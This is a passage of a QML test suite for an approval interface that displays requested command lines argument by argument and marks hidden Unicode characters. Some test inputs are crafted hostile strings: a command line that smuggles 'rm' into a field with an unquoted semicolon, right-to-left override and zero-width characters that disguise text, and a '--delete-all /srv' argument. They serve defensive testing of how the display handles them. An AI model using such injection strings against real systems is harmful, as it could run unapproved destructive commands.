        compare(parts.length, 2, readable(shortened.text))
        checkDrawn(card)
        // Each side without the marks at its edges: a quote may stand before the first one.
        const side = text => text.trim().replace(/^\u200E+|\u200E+$/g, "")
        checkDrawnInOrder(shortened, [side(parts[0]), "\u2026", side(parts[1])], "the card")
        card.destroy()

        // The dialog's box, with the mode: argument after argument, left to right and down.
        verify(item(dialog.contentItem, "commandLineSection").visible,
               "the command line has its box")
        compare(item(dialog.contentItem, "matchModeText").text, data.mode === "prefix"
                ? "Prefix match: the process may append further arguments."
                : "Exact match: the command line must match argument for argument.")
        const args = commandLineArguments(dialog)
        compare(args.map(a => withoutIsolatedRuns(a.text)), data.drawn)
        for (let i = 1; i < args.length; ++i) {
            const before = args[i - 1].mapToItem(dialog.contentItem, 0, 0)
            const here = args[i].mapToItem(dialog.contentItem, 0, 0)
            verify(here.y > before.y + 0.5
                   || (Math.abs(here.y - before.y) < 0.5
                       && here.x >= before.x + args[i - 1].width),
                   "argument " + i + " is drawn after argument " + (i - 1))
        }
        for (const a of args)
            checkDrawnInOrder(item(a, "argumentText"), [withoutIsolatedRuns(a.text)],
                              "argument \"" + readable(a.text) + "\"")
        compare(dialog.hasHiddenCharacters, data.hidden)
        compare(item(dialog.contentItem, "hiddenCharactersNotice").visible, data.hidden)
    }

    // ---- where a wrapped command line splits

    TextMetrics {
        id: monospaceMetrics
        font.family: "monospace"
        font.pixelSize: 13
        text: "x"
    }

    // One argument, and two where a blank stands at the very place a line would break: the box
    // draws them differently, whatever the width at which the lines break. The character count
    // at which the blank reaches the end of a line in the box (432 pixels of monospace text) is
    // tried, with a few on either side.
    function test_wrappedCommandLinesShowWhereArgumentsSplit() {
        const perLine = Math.floor(432 / monospaceMetrics.advanceWidth)
        verify(perLine > 30, "monospace characters per line: " + perLine)
        const head = n => "/usr/bin/tool --mode=" + "x".repeat(n)
        for (let n = perLine - 24; n <= perLine - 18; ++n) {
            // The window as a whole (grabImage takes an item's rectangle in its parent's
            // coordinates, which for an item of a dialog is not where it is drawn): the rest
            // of the dialog is the same for both.
            const images = []
            for (const commandLine of [head(n) + "--delete-all /srv",
                                       head(n) + " --delete-all /srv"]) {
                const dialog = openDialog(whitelistComponent,
                                          { commandLine: commandLine, matchMode: "exact" })
                verify(waitForItemPolished(item(dialog.contentItem, "commandLineSection")))
                waitForRendering(dialog.contentItem)
                images.push(grabImage(testCase.Window.contentItem))
                dialog.close()
                tryCompare(dialog, "visible", false)
            }
            verify(!images[0].equals(images[1]),
                   "at " + n + " characters, one argument and two are drawn the same")
        }

        // Argument by argument, each readable whole in the box: none cut or past its side.
        const dialog = openDialog(whitelistComponent,
                                  { commandLine: head(perLine) + " --delete-all /srv",
                                    matchMode: "exact" })
        const args = commandLineArguments(dialog)
        compare(args.map(a => a.text), ["/usr/bin/tool", head(perLine).split(" ")[1],
                                        "--delete-all", "/srv"])
        const flow = item(dialog.contentItem, "commandLineArguments")
        for (const a of args) {
            const text = item(a, "argumentText")
            verify(!text.truncated)
            verify(a.x + a.width <= flow.width + 0.5, "an argument passes the box's side")
            verify(text.contentWidth <= text.width + 0.5, "an argument passes its chip")
        }
        verify(item(args[1], "argumentText").lineCount > 1, "the long argument wraps in its chip")
    }

    // ---- bubbles of long values stay inside the window

    // `target`'s drawn rectangle lies inside the window, and its text is not drawn past it.
    function checkInsideWindow(target, where) {
        const root = testCase.Window.contentItem
        const at = target.mapToItem(root, 0, 0)
        verify(at.y >= -0.5 && at.y + target.height <= root.height + 0.5,
               where + " spans " + at.y + " to " + (at.y + target.height) + " of the window's "
               + root.height)
        verify(at.x >= -0.5 && at.x + target.width <= root.width + 0.5,
               where + " spans " + at.x + " to " + (at.x + target.width) + " of the window's "
               + root.width)
    }

    function test_cardBubbleStaysInTheWindow_data() {
        return [{ tag: "card near the top", y: 40 }, { tag: "card in the middle", y: 450 },
                { tag: "card near the bottom", y: 800 }]
    }

    // The card's bubble of a 330-argument command line stays inside the window, on the side
    // with more room, cut to it with a line saying so; the dialog shows the command line whole.
    function test_cardBubbleStaysInTheWindow(data) {
        const commandLine = longCommandLine()
        const row = whitelistRequest("argv[prefix]: " + commandLine)
        const card = makeCard(whitelistCardComponent, { y: data.y, audits: [row] })
        const cell = item(card, "appNameCell")
        verify(cell.truncated)
        mouseMove(cell, cell.width / 2, cell.height / 2)
        // The cell's bubble: on the window's content item, above everything.
        const bubbles = () => findAll(testCase.Window.contentItem, "")
                .filter(b => b.z === 99999)
        tryVerify(() => bubbles().length === 1, 3000, "the bubble shows")
        const bubble = bubbles()[0]
        checkInsideWindow(bubble, "the bubble")
        const note = item(bubble, "bubbleOverflowNote")
        verify(note.visible, "the bubble says the value is cut")
        compare(note.text, "Too long to show here in full; “View” shows it whole.")
        const noteAt = note.mapToItem(bubble, 0, 0)
        verify(noteAt.y + note.height <= bubble.height + 0.5, "the note is inside the bubble")
        mouseMove(testCase, testCase.width - 2, 2)
        tryVerify(() => bubbles().length === 0)

        const dialog = openWhitelistRequest(row)
        compare(commandLineDrawn(dialog), commandLine)
    }

    function test_cardBubbleShowsWhereArgumentsSplit_data() {
        const longArgument = "--destination=/srv/backups/"
                + "quarterly-ledger-archive-".repeat(6) + "2026"
        return [
            { tag: "one argument",
              commandLine: "/usr/bin/rsync --archive --" + longArgument.substring(2),
              args: ["/usr/bin/rsync", "--archive", longArgument] },
            { tag: "two arguments where one would wrap",
              commandLine: "/usr/bin/rsync --archive -- " + longArgument.substring(2),
              args: ["/usr/bin/rsync", "--archive", "--", longArgument.substring(2)] },
            { tag: "a hidden character and an empty argument",
              commandLine: "/usr/bin/rsync '' --archive '--delete\u200B-after' " + longArgument,
              args: ["/usr/bin/rsync", "", "--archive", "--delete\u2039U+200B\u203A-after",
                     longArgument] }
        ]
    }

    // The card's bubble of a long command line shows it argument by argument, each in a chip of
    // its own, as the request's dialog does: an argument that wraps does so inside its one chip,
    // so that a line broken inside an argument reads apart from one broken between two.
    function test_cardBubbleShowsWhereArgumentsSplit(data) {
        const row = whitelistRequest("argv[exact]: " + data.commandLine)
        const card = makeCard(whitelistCardComponent, { audits: [row] })
        const cell = item(card, "appNameCell")
        verify(cell.truncated)
        mouseMove(cell, cell.width / 2, cell.height / 2)
        const bubbles = () => findAll(testCase.Window.contentItem, "")
                .filter(b => b.z === 99999)
        tryVerify(() => bubbles().length === 1, 3000, "the bubble shows")
        const bubble = bubbles()[0]
        checkInsideWindow(bubble, "the bubble")
        const flow = item(bubble, "bubbleArguments")
        verify(waitForItemPolished(flow))
        const chips = findAll(flow, "commandLineArgument")
        compare(chips.map(c => c.text), data.args)
        let wrapped = 0
        for (let i = 0; i < chips.length; ++i) {
            const chip = chips[i]
            verify(chip.x + chip.width <= flow.width + 0.5, "chip " + i + " passes the bubble")
            const text = item(chip, "argumentText")
            verify(text.contentWidth <= text.width + 0.5, "chip " + i + "'s text passes it")
            if (text.lineCount > 1)
                ++wrapped
            if (i > 0)
                verify(chip.y > chips[i - 1].y + 0.5
                       || (Math.abs(chip.y - chips[i - 1].y) < 0.5
                           && chip.x >= chips[i - 1].x + chips[i - 1].width),
                       "chip " + i + " is drawn after chip " + (i - 1))
        }
        verify(wrapped > 0, "the long argument wraps inside its chip")
        verify(!findChild(bubble, "bubbleOverflowNote"),
               "a cut is announced only when there is one")
        checkDrawn(testCase.Window.contentItem)
        mouseMove(testCase, testCase.width - 2, 2)
        tryVerify(() => bubbles().length === 0)
    }

    // ---- a command line's arguments as the core quotes them

    // The card's bubble over the cell of the request's command line, shown; `check` reads it,
    // and the bubble is gone again after.
    function withCardBubble(row, check) {
        const card = makeCard(whitelistCardComponent, { width: 520, audits: [row] })
        const cell = item(card, "appNameCell")
        verify(cell.truncated, "the command line is shortened in its cell")
        mouseMove(cell, cell.width / 2, cell.height / 2)
        const bubbles = () => findAll(testCase.Window.contentItem, "")
                .filter(b => b.z === 99999)
        tryVerify(() => bubbles().length === 1, 3000, "the bubble shows")
        const flow = item(bubbles()[0], "bubbleArguments")
        verify(waitForItemPolished(flow))
        check(bubbles()[0], flow)
        mouseMove(testCase, testCase.width - 2, 2)
        tryVerify(() => bubbles().length === 0)
        card.destroy()
    }

    // A value as stored with each character of this test's hidden table as the mark that names
    // it.
    function markedHidden(text) {
        return String(text).replace(new RegExp(hiding.source, "g"),
                                    ch => "\u2039" + hex(ch.charCodeAt(0)) + "\u203A")
    }

    function test_commandLineChipsFollowTheQuoting_data() {
        // Argument lists, written by the core.
        const written = [
            { tag: "the quoted example", mode: 0, argv: ["/bin/sh", "-c", "echo hi"],
              line: "argv[exact]: /bin/sh -c 'echo hi'" },
            { tag: "a quote inside an argument and one alone", mode: 0,
              argv: ["/usr/bin/printf", "it's", "'", "--end"],
              line: "argv[exact]: /usr/bin/printf 'it'\\''s' ''\\''' --end" },
            { tag: "empty arguments", mode: 1, argv: ["/usr/bin/tool", "", "--x", "", ""],
              line: "argv[prefix]: /usr/bin/tool '' --x '' ''" },
            { tag: "a right-to-left argument", mode: 0,
              argv: ["/usr/bin/tool", "--name", "مرحبا بالعالم", "عربي", "123 456"],
              line: "argv[exact]: /usr/bin/tool --name 'مرحبا بالعالم' 'عربي' '123 456'" },
            { tag: "hidden characters inside quotes", mode: 0,
              argv: ["/usr/bin/tool", "a\u202Eb c", "x\u200By", "tab\there"],
              line: "argv[exact]: /usr/bin/tool 'a\u202Eb c' 'x\u200By' 'tab\there'" },
            { tag: "a backslash and double quotes inside quotes", mode: 0,
              argv: ["/bin/sh", "-c", "echo \"a\\b\" > /tmp/o"],
              line: "argv[exact]: /bin/sh -c 'echo \"a\\b\" > /tmp/o'" }
        ].map(r => Object.assign(r, { split: true, chips: r.argv.map(markedHidden) }))
        // Texts the core does not write: drawn whole, as stored, tag included.
        const whole = [
            { tag: "an unclosed quote", line: "argv[exact]: /bin/sh -c 'echo hi" },
            { tag: "a quote escaped and never closed", line: "argv[exact]: /bin/sh -c 'it'\\''s" },
            { tag: "two blanks in a row", line: "argv[exact]: /usr/bin/rsync  --archive /srv" },
            { tag: "a double-quoted run", line: "argv[exact]: /bin/sh -c \"echo hi\"" },
            { tag: "an escaped blank", line: "argv[exact]: /bin/sh -c echo\\ hi" },
            { tag: "an unclosed quote and hidden characters",
              line: "argv[prefix]: /bin/sh -c 'echo \u202Ehi عربي\u200B" }
        ].map(r => Object.assign(r, { split: false, chips: [markedHidden(r.line)] }))
        // Texts crafted to be read as arguments by a looser reading than the core's writing:
        // drawn whole, each as the one rule for a decided value draws the whole stored text.
        const crafted = [
            { tag: "a byte-order mark before the tag", line: "\uFEFFargv[exact]: /bin/ls -l" },
            { tag: "an ideographic space before the tag", line: "\u3000argv[exact]: /bin/ls -l" },
            { tag: "a tab after the colon", line: "argv[exact]:\t/bin/ls -l" },
            { tag: "a line break after the colon", line: "argv[prefix]:\n/bin/ls -l" },
            { tag: "two blanks after the colon", line: "argv[exact]:  /bin/ls -l" },
            { tag: "a plain word quoted", line: "argv[exact]: '/bin/ls' -l" },
            { tag: "an empty quote after a word", line: "argv[exact]: /bin/ls a''" },
            { tag: "a tab inside an argument", line: "argv[exact]: /bin/ls\t-l /srv" },
            { tag: "a control character", line: "argv[exact]: /bin/echo x\u0007y" },
            { tag: "a shell's characters unquoted",
              line: "argv[exact]: /bin/sh -c ls;rm #x $HOME" },
            { tag: "a right-to-left run broken by a quote",
              line: "argv[exact]: /usr/bin/tool --name 'مرح'با --x" },
            { tag: "a combining mark after a quote",
              line: "argv[exact]: /usr/bin/tool 'caf'\u0301e --x" },
            { tag: "an empty command line", line: "argv[exact]: " }
        ].map(r => Object.assign(r, {
                  split: false,
                  chips: [withoutIsolatedRuns(Theme.Utils.visibleText(r.line,
                                                                      Theme.Utils.decidedLine))] }))
        return written.concat(whole).concat(crafted)
    }

    // The dialog's box and the card's bubble draw one chip per argument of a command line as the
    // core quotes it: a quoted run with its escaped quotes is one argument, '' an empty one, a
    // right-to-left argument one chip, a hidden character its mark inside its chip. A text the
    // core does not write, even one a looser reading would split, is drawn whole in one chip, as
    // stored with its tag, and both say it was not split. Both draw every chip the same.
    function test_commandLineChipsFollowTheQuoting(data) {
        if (data.argv !== undefined)
            compare(CoreArgvDisplay.format(data.argv, data.mode), data.line,
                    "the core writes the command line so")
        const note = "This command line could not be split into arguments, so it is shown whole, as stored."
        const row = whitelistRequest(data.line)

        const dialog = openWhitelistRequest(row)
        verify(item(dialog.contentItem, "commandLineSection").visible,
               "the command line has its box")
        const dialogChips = commandLineArguments(dialog).map(a => a.text)
        compare(dialogChips.map(withoutIsolatedRuns), data.chips, "the dialog's chips")
        const dialogNote = item(dialog.contentItem, "commandLineNotSplitNote")
        compare(dialogNote.visible, !data.split)
        compare(dialogNote.text, note)
        if (dialogNote.visible) {
            const flow = item(dialog.contentItem, "commandLineArguments")
            verify(dialogNote.y >= flow.y + flow.height - 0.5, "the note is under the chips")
            verify(dialogNote.y + dialogNote.height <= dialogNote.parent.height + 0.5,
                   "the note is inside the command line's box")
        }
        checkDrawn(dialog.contentItem)
        dialog.close()

        withCardBubble(row, function (bubble, flow) {
            const bubbleChips = findAll(flow, "commandLineArgument").map(c => c.text)
            compare(bubbleChips.map(withoutIsolatedRuns), data.chips, "the bubble's chips")
            compare(bubbleChips, dialogChips, "the bubble draws each chip as the dialog does")
            const bubbleNote = findChild(bubble, "bubbleNotSplitNote")
            compare(!!bubbleNote && bubbleNote.visible, !data.split,
                    "the bubble says it was not split")
            if (bubbleNote && bubbleNote.visible) {
                compare(bubbleNote.text, note)
                const at = bubbleNote.mapToItem(bubble, 0, 0)
                verify(at.y >= flow.mapToItem(bubble, 0, flow.height).y - 0.5,
                       "the note is under the chips")
                verify(at.y + bubbleNote.height <= bubble.height + 0.5,
                       "the note is inside the bubble")
            }
            checkDrawn(testCase.Window.contentItem)
        })
    }

    function test_aCommandLinesChangeIsNamedByItsOwnLabels_data() {
        const exact = "Exact match: the command line must match argument for argument."
        const prefix = "Prefix match: the process may append further arguments."
        return [
            { tag: "one command line", before: ["argv[exact]: /bin/ls -l"],
              after: ["argv[prefix]: /bin/ls -la"],
              lines: ["Authorized command line: “/bin/ls -l” → “/bin/ls -la”",
                      "Match mode: “" + exact + "” → “" + prefix + "”",
                      "File renamed: “Command line: /bin/ls -l” → “Command line: /bin/ls -la”"] },
            { tag: "the second of two",
              before: ["argv[exact]: /bin/ls -l", "argv[exact]: /bin/df"],
              after: ["argv[exact]: /bin/ls -l", "argv[prefix]: /bin/df"],
              lines: ["Match mode 2: “" + exact + "” → “" + prefix + "”"] }
        ]
    }

    // The notice names a change of a command line under its own label and one of its match mode
    // under the mode's, each command line by its number when there are several.
    function test_aCommandLinesChangeIsNamedByItsOwnLabels(data) {
        const request = lines => {
            const row = whitelistRequest(lines[0])
            for (let i = 1; i < lines.length; ++i)
                row.processes.push({ fileName: lines[i], fileCode: "FC-A" + i })
            return row
        }
        const dialog = openWhitelistRequest(request(data.before))
        dialog.review.begin(dialog.shownValues())
        dialog.processes = DomainUtils.resolveWhitelistProcessesByRow(request(data.after))
        dialog.review.follow(dialog.shownValues())
        compare(dialog.review.changeLines, data.lines)
    }

    // A small seeded generator (xorshift32), so that every run draws the same cases.
    function randomSource(seed) {
        let state = seed >>> 0
        return limit => {
            state ^= state << 13
            state >>>= 0
            state ^= state >>> 17
            state ^= state << 5
            state >>>= 0
            return state % limit
        }
    }

    // Argument lists from characters the core quotes differently (those it leaves as they are,
    // blanks, quotes, backslashes, double quotes, a shell's special characters, controls, line
    // breaks, right-to-left letters, combining marks, hidden characters, a surrogate pair) go
    // through the core's own writing; the reading splits each back into exactly its list. Each
    // written text is then changed by one character (one inserted, removed or replaced): the
    // reading either refuses the changed text or splits it into a list that the core writes as
    // exactly that text, so that it never splits a text the core did not write.
    function test_theReadingIsExactlyTheCoresWriting() {
        const alphabet = ["a", "Z", "0", "/", "-", "=", "@", "%", ".", " ", "'", "\\", "\"",
                          "\t", "\n", "\u0007", "#", ";", "$", "~", "*", "ع", "ب", "\u0301",
                          "\u202E", "\u200B", "\uFEFF", "\u3000", "\u00A0", "😀", "[", ":"]
        const next = randomSource(0x5eed1234)
        const word = () => {
            let text = ""
            for (let n = next(7); n > 0; --n)
                text += alphabet[next(alphabet.length)]
            return text
        }
        let refused = 0
        let splitAfterChange = 0
        for (let i = 0; i < 3000; ++i) {
            const argv = []
            for (let n = 1 + next(5); n > 0; --n)
                argv.push(word())
            const mode = next(2)
            const text = CoreArgvDisplay.format(argv, mode)
            const read = CommandLineArguments.read(text)
            if (!read.split || read.matchMode !== (mode === 1 ? "prefix" : "exact")
                    || JSON.stringify(read.arguments) !== JSON.stringify(argv))
                fail("the core's \"" + readable(text) + "\" is read as "
                     + readable(JSON.stringify(read)))

            const at = next(text.length + 1)
            const edit = next(3)
            const inserted = edit === 1 ? "" : alphabet[next(alphabet.length)]
            const changed = text.substring(0, at) + inserted
                    + text.substring(edit === 0 ? at : at + 1)
            if (changed === text)
                continue
            const again = CommandLineArguments.read(changed)
            if (!again.split) {
                ++refused
                compare(again.arguments, [changed])
                continue
            }
            ++splitAfterChange
            compare(CoreArgvDisplay.format(again.arguments, again.matchMode === "prefix" ? 1 : 0),
                    changed, "a changed text is split only when the core writes it so")
        }
        verify(refused > 1000, refused + " changed texts refused")
        verify(splitAfterChange > 100, splitAfterChange + " changed texts still the core's")
    }

    function test_dialogBubbleStaysInTheWindow_data() {
        const path = length => "/mnt/" + "quarterly-close-archive/".repeat(
                                  Math.ceil(length / 24)).substring(0, length - 5) + ".xlsx"
        return [{ tag: "a 2000-character path reads whole", value: path(2000), cut: false },
                { tag: "a 60000-character value is cut", value: path(60000), cut: true }]
    }

    // The bubble of a value elided in a dialog stays inside the window: wider than usual where
    // that lets the value read whole, cut to the room with a line saying so where nothing does.
    function test_dialogBubbleStaysInTheWindow(data) {
        const properties = exportValues("x")
        properties.files = [data.value]
        const dialog = openDialog(exportComponent, properties)
        const entry = item(dialog.contentItem, "fileEntryText")
        verify(entry.truncated)
        mouseMove(entry, entry.width / 2, entry.height / 2)
        const bubble = item(entry, "valueBubble")
        tryCompare(bubble, "opened", true)
        const label = bubble.contentItem
        checkInsideWindow(bubble.background, "the bubble")
        checkInsideWindow(label, "the bubble's text")
        verify(label.contentHeight <= label.height + 0.5,
               "the bubble's text is drawn " + label.contentHeight + " high in "
               + label.height)
        compare(bubble.cut, data.cut)
        compare(item(bubble.background, "hintOverflowNote").visible, data.cut)
        if (!data.cut)
            compare(label.text, data.value)
        mouseMove(testCase, testCase.width - 2, 2)
    }

    function test_aValueTooLongForAnyBubbleReadsWholeInItsPanel_data() {
        const path = "/mnt/" + "quarterly-close-archive/".repeat(2500) + "ledger.xlsx"
        const middle = path.length >> 1
        return [
            { tag: "plain", value: path, shown: path },
            { tag: "a hidden character in the middle",
              value: path.substring(0, middle) + "\u202E" + path.substring(middle),
              shown: path.substring(0, middle) + "‹U+202E›" + path.substring(middle) }
        ]
    }

    // A value that even the widest bubble cuts says where it reads whole: a click on it opens a
    // panel inside the window with the whole value, its marks included, scrollable to its end;
    // Escape closes the panel and leaves the dialog open, its buttons untouched.
    function test_aValueTooLongForAnyBubbleReadsWholeInItsPanel(data) {
        const properties = exportValues("x")
        properties.files = [data.value]
        const dialog = openDialog(exportComponent, properties)
        const entry = item(dialog.contentItem, "fileEntryText")
        verify(entry.truncated)
        mouseMove(entry, entry.width / 2, entry.height / 2)
        const bubble = item(entry, "valueBubble")
        tryCompare(bubble, "opened", true)
        verify(bubble.cut)
        compare(item(bubble.background, "hintOverflowNote").text,
                "Too long to show here in full; click the value to read it whole.")
        verify(!entry.wholeValuePanel, "no panel is made before it is asked for")
        mouseClick(entry)
        tryVerify(() => entry.wholeValuePanel && entry.wholeValuePanel.opened)
        const panel = entry.wholeValuePanel
        compare(panel.objectName, "wholeValuePanel")
        tryCompare(bubble, "visible", false)
        const text = item(panel.contentItem, "wholeValueText")
        compare(text.text, data.shown)
        checkInsideWindow(panel.background, "the panel")
        const view = panel.contentItem
        verify(view.contentHeight > view.height, "the panel scrolls")
        view.contentY = view.contentHeight - view.height
        const end = text.positionToRectangle(text.length)
        verify(end.y >= view.contentY && end.y + end.height <= view.contentY + view.height + 0.5,
               "the value's end can be scrolled into view")
        text.selectAll()
        compare(text.selectedText, data.shown)
        keyClick(Qt.Key_Escape)
        tryVerify(() => entry.wholeValuePanel === null, 5000, "the panel goes once it closes")
        verify(dialog.opened, "closing the panel keeps the dialog open")
        mouseMove(testCase, testCase.width - 2, 2)
    }

    function test_thePanelGoesWithWhatItShows_data() {
        return [{ tag: "the value changes" }, { tag: "the dialog closes" },
                { tag: "the dialog goes" }]
    }

    // The panel of a whole value never outlives what it shows: a value that changes (the
    // dialog's notice of the change is then in view), a dialog that closes or is destroyed.
    function test_thePanelGoesWithWhatItShows(data) {
        const longPath = "/mnt/" + "quarterly-close-archive/".repeat(2500) + "ledger.xlsx"
        const properties = exportValues("x")
        properties.files = [longPath]
        const dialog = openDialog(exportComponent, properties)
        const entry = item(dialog.contentItem, "fileEntryText")
        mouseClick(entry)
        tryVerify(() => entry.wholeValuePanel && entry.wholeValuePanel.opened)
        const overlay = testCase.Window.window.Overlay.overlay
        const panels = () => Array.from(overlay.children).filter(
                         child => child.objectName === "wholeValuePanel" && child.visible)
        if (data.tag === "the value changes") {
            entry.value = longPath.replace("ledger", "changed")
            tryVerify(() => entry.wholeValuePanel === null)
            verify(dialog.opened)
        } else if (data.tag === "the dialog closes") {
            dialog.close()
            tryVerify(() => entry.wholeValuePanel === null)
        } else {
            dialog.destroy()
        }
        tryVerify(() => panels().length === 0, 5000, "no panel is left in the window")
    }

    // ---- the notice follows the value fields

    // Every text of `values` (the dialog's properties, the texts in its rows and lists), as a
    // path of keys and indices.
    function textPaths(values) {
        const paths = []
        function walk(node, path) {
            if (typeof node === "string")
                paths.push(path)
            else if (node !== null && typeof node === "object")
                for (const key of Object.keys(node))
                    walk(node[key], path.concat([key]))
        }
        walk(values, [])
        return paths
    }

    // A copy of `values` whose text at `path` holds `ch` in its middle.
    function withCharacterAt(values, path, ch) {
        const copy = JSON.parse(JSON.stringify(values))
        let node = copy
        for (let i = 0; i < path.length - 1; ++i)
            node = node[path[i]]
        const last = path[path.length - 1]
        const text = node[last]
        node[last] = text.substring(0, text.length >> 1) + ch + text.substring(text.length >> 1)
        return copy
    }

    function noticeCases() {
        const plainWhitelist = {
            applyCode: "AP001", status: "待审核", creator: "bob", instanceName: "lab",
            appliedTime: "2026-05-27 14:58", expireAt: 0, appName: "quarterly",
            commandLine: "/opt/reports/bin/quarterly --pad", matchMode: "exact",
            processes: [
                { fileName: "/opt/reports/bin/quarterly --pad", isCmdline: true, isMaster: false,
                  cmdline: "/opt/reports/bin/quarterly --pad", fileCode: "FC-ARGV",
                  fileHash: "" },
                { fileName: "/usr/bin/invoice", isMaster: true, isCmdline: false,
                  fileCode: "FC-MAIN", fileHash: "9f86d0810a08" },
                { fileName: "/srv/lib.so", isMaster: false, isCmdline: false,
                  fileCode: "FC-LIB", fileHash: "60303ae2c752" }
            ],
            showActionButtons: true }
        const plainExport = {
            exportId: "EX001", applicant: "bob", fileSize: 7332, status: "待审核",
            applyTime: "2026-05-27 14:58", instanceName: "lab",
            files: ["/mnt/exports/invoice.pdf", { fileName: "summary.csv" },
                    { filePath: "/mnt/x/appendix.pdf" }, { name: "name" }],
            reason: "The audit team\nneeds the figures.", fileCode: "FC-EXPORT",
            fileHash: "9f860a08", isCreator: true }
        const plainInstance = {
            instanceId: "INS001", status: "待审核", creator: "bob", instanceSize: "500.00 MB",
            appliedTime: "2026-05-27 14:58", showActionButtons: true, isApproverView: true }
        const cases = []
        for (const [name, component, values] of [["whitelist", whitelistComponent, plainWhitelist],
                                                  ["export", exportComponent, plainExport],
                                                  ["instance", instanceComponent, plainInstance]])
            for (const path of textPaths(values))
                cases.push({ tag: name + " " + path.join("."), component: component,
                             values: values, path: path })
        return cases
    }

    function test_noticeFollowsTheValueFields_data() {
        return noticeCases()
    }

    // One text of a request at a time holds a zero-width space: wherever a value field of the
    // dialog draws its mark, the notice shows, and it shows nowhere else. A field a dialog
    // gains is held to this without a change here: its text is one of these, and where it
    // draws a mark the notice has to show.
    function test_noticeFollowsTheValueFields(data) {
        const values = withCharacterAt(data.values, data.path, "\u200B")
        const dialog = openDialog(data.component, values)
        const notice = item(dialog.contentItem, "hiddenCharactersNotice")
        const marks = drawnTexts(dialog.contentItem)
                .filter(t => t.objectName !== "hiddenCharactersText"
                        && t.text.indexOf("\u2039U+200B\u203A") >= 0)
        compare(notice.visible, marks.length > 0,
                "the notice " + (notice.visible ? "shows" : "does not show") + " while "
                + (marks.length > 0 ? marks.map(t => t.objectName || String(t)).join(", ")
                                        + " draw the mark" : "no field draws the mark"))
        compare(dialog.hasHiddenCharacters, notice.visible)
    }

    // A row of a list that is scrolled out of view (and so not made yet) counts too; scrolled
    // to, it draws the mark the notice announced.
    function test_noticeCountsRowsOutOfView() {
        const values = whitelistValues("x")
        for (let i = 0; i < 30; ++i)
            values.processes.push({ fileName: "/srv/extra-" + i + ".so", isMaster: false,
                                    isCmdline: false, fileCode: "FC-X" + i,
                                    fileHash: "aa" + i })
        values.processes[values.processes.length - 1].fileHash = "ff\u2800ff"
        let dialog = openDialog(whitelistComponent, values)
        const list = item(dialog.contentItem, "fileList")
        verify(list.itemAtIndex(list.count - 1) === null, "the last row is out of view")
        verify(item(dialog.contentItem, "hiddenCharactersNotice").visible)
        list.positionViewAtEnd()
        tryVerify(() => list.itemAtIndex(list.count - 1) !== null)
        compare(item(list.itemAtIndex(list.count - 1), "hashText").text, "ff\u2039U+2800\u203Aff")
        dialog.close()

        const exportProperties = exportValues("x")
        exportProperties.files = []
        for (let i = 0; i < 40; ++i)
            exportProperties.files.push("/mnt/exports/file-" + i + ".csv")
        exportProperties.files.push("/mnt/exports/last\u3164.csv")
        dialog = openDialog(exportComponent, exportProperties)
        const files = item(dialog.contentItem, "fileList")
        verify(files.itemAtIndex(files.count - 1) === null, "the last entry is out of view")
        verify(item(dialog.contentItem, "hiddenCharactersNotice").visible)
    }
}
